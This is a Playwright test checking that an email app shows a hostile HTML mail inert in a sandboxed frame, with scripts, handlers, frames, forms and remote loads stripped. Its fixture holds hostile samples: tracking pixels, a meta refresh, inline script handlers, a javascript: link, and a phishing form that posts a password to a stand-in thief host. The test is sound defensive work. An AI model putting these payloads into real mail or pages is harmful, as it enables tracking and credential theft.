import { expect, test } from '@playwright/test';
import { expectNoSeriousViolations } from './support/axe';
import { startAtScannedHome } from './support/road';

// Hosts a hostile mail reaches for; nothing may ever be asked of them.
const tracker = 'https://tracker.example';
const thief = 'https://thief.example';
const article = 'https://news.example/article';

const hostileHtml = `<!DOCTYPE html><html><head>
<meta http-equiv="refresh" content="0;url=${thief}/refresh">
<link rel="stylesheet" href="${tracker}/link.css">
<base href="${thief}/">
<style>@import url("${tracker}/import.css"); .hero { background: url("${tracker}/hero.png"); }</style>
<script>parent.postMessage('head script ran', '*'); new Image().src = '${tracker}/script.png';</script>
</head><body onload="parent.postMessage('body onload ran', '*')">
<h1 class="hero">Your weekly offers</h1>
<img src="${tracker}/pixel.png" alt="pixel" onerror="parent.postMessage('onerror ran', '*')">
<img srcset="${tracker}/retina.png 2x" alt="retina">
<div style="background-image: url('${tracker}/inline.png')" onmouseover="parent.postMessage('hover ran', '*')">Hover me</div>
<svg width="10" height="10"><image href="${tracker}/drawing.png" width="10" height="10"/></svg>
<svg width="10" height="10"><image href="#drawing" xlink:href="${tracker}/old-drawing.png" width="10" height="10"/></svg>
<iframe src="${thief}/frame"></iframe>
<form action="${thief}/steal" method="post">
  <input name="password" type="password" value="secret">
  <button type="submit">Sign in again</button>
</form>
<p><a href="javascript:parent.postMessage('javascript link ran', '*')">Claim your prize</a></p>
<p><a href="${article}" target="_self" onclick="parent.postMessage('link handler ran', '*')">Read the article</a></p>
</body></html>`;

test('a hostile mail shows inert in a sandboxed frame; its links open outside without a way back', async ({
  page,
  context,
}) => {
  test.setTimeout(90_000);
  // What goes out to those hosts. The browser names a load it refuses under the frame's policy as a
  // request too, but such a load never reaches the network, where the route stands.
  const fetched: string[] = [];
  await context.route(/tracker\.example|thief\.example/, (route) => {
    fetched.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  await context.route(`${article}**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<title>Article</title><p>The article</p>' }),
  );
  await startAtScannedHome(page);

  // What reaches the app from scripts and handlers, if any of them ran.
  await page.evaluate(() => {
    const heard: unknown[] = [];
    window.addEventListener('message', (event) => heard.push(event.data));
    Object.assign(window, { heard });
  });
  const heard = () => page.evaluate(() => (window as unknown as { heard: unknown[] }).heard);

  // The mail arrives among the promotions; the user signs in and opens it from its category.
  await page.evaluate((html) => {
    type Api = { addThread(seed: unknown): unknown };
    (window as unknown as { fakeMailApi: Api }).fakeMailApi.addThread({
      category: 'promotions',
      messages: [
        {
          from: 'Prize Team <prizes@offers.example>',
          subject: 'You have won',
          date: Date.now(),
          text: 'Your weekly offers',
          html,
        },
      ],
    });
  }, hostileHtml);
  await page.getByRole('button', { name: 'Email cleaner' }).click();
  const mailbox = page.locator('[data-route="/email-cleaner"]');
  await mailbox.getByRole('button', { name: 'Sign in to your mailbox' }).click();
  await mailbox
    .getByTestId('email-category-tile')
    .filter({ hasText: 'Promotions' })
    .getByText('Promotions')
    .click();
  const category = page.locator('[data-route="/email-category"]');
  await expect(category.getByTestId('mail-tile').first()).toBeVisible();
  await expectNoSeriousViolations(page, 'the category');
  await category.getByTestId('mail-tile').filter({ hasText: 'Prize Team' }).getByText('You have won').click();

  const detail = page.locator('[data-route="/email-detail"]');
  await expect(detail.getByText('Prize Team')).toBeVisible();
  const frameElement = detail.locator('iframe[title="Email content"]');
  await expect(frameElement).toHaveAttribute('sandbox', 'allow-popups allow-popups-to-escape-sandbox');
  const frame = page.frameLocator('iframe[title="Email content"]');
  await expect(frame.getByRole('heading', { name: 'Your weekly offers' })).toBeVisible();
  // The mail's frame runs no scripts, so axe cannot look inside it.
  await expectNoSeriousViolations(page, 'the mail', 'iframe');

  // Nothing active is left: no scripts, handlers, frames, form or fields, and no outside addresses
  // but the one link, which opens a window of its own without a way back.
  const inFrame = (selector: string) => frame.locator(selector).count();
  for (const selector of [
    'script',
    'iframe',
    'form',
    'input',
    'button',
    'meta[http-equiv="refresh"]',
    'link',
    'base',
  ])
    expect(await inFrame(selector), selector).toBe(0);
  expect(await inFrame('[onload], [onerror], [onmouseover], [onclick]')).toBe(0);
  expect(await inFrame('[src^="http"], [srcset], [href^="http"]:not(a)')).toBe(0);
  const addresses = await frame.locator('body').evaluate((body) =>
    Array.from(body.querySelectorAll('*')).flatMap((element) =>
      Array.from(element.attributes)
        .filter((attribute) => attribute.name !== 'style' && /tracker|thief/.test(attribute.value))
        .map((attribute) => `${element.tagName} ${attribute.name}`),
    ),
  );
  expect(addresses).toEqual([]);
  await expect(frame.getByText('Sign in again')).toBeVisible();
  await expect(frame.getByText('Claim your prize')).not.toHaveAttribute('href', /./);
  const link = frame.getByRole('link', { name: 'Read the article' });
  await expect(link).toHaveAttribute('target', '_blank');
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer');

  // Handlers stay silent when their events come.
  await frame.getByText('Hover me').hover();
  await frame.getByText('Claim your prize').click();
  await frame.getByText('Sign in again').click();
  const [opened] = await Promise.all([context.waitForEvent('page'), link.click()]);
  await opened.waitForLoadState();
  expect(opened.url()).toBe(article);
  expect(await opened.evaluate(() => window.opener)).toBeNull();
  await opened.close();
  await expect(detail).toBeVisible();

  // The watch sees what the app's own page asks of those hosts, so its silence about the mail counts.
  await page.evaluate((url) => void fetch(url).catch(() => {}), `${tracker}/control`);
  await expect.poll(() => fetched).toEqual([`${tracker}/control`]);
  expect(await heard()).toEqual([]);
});
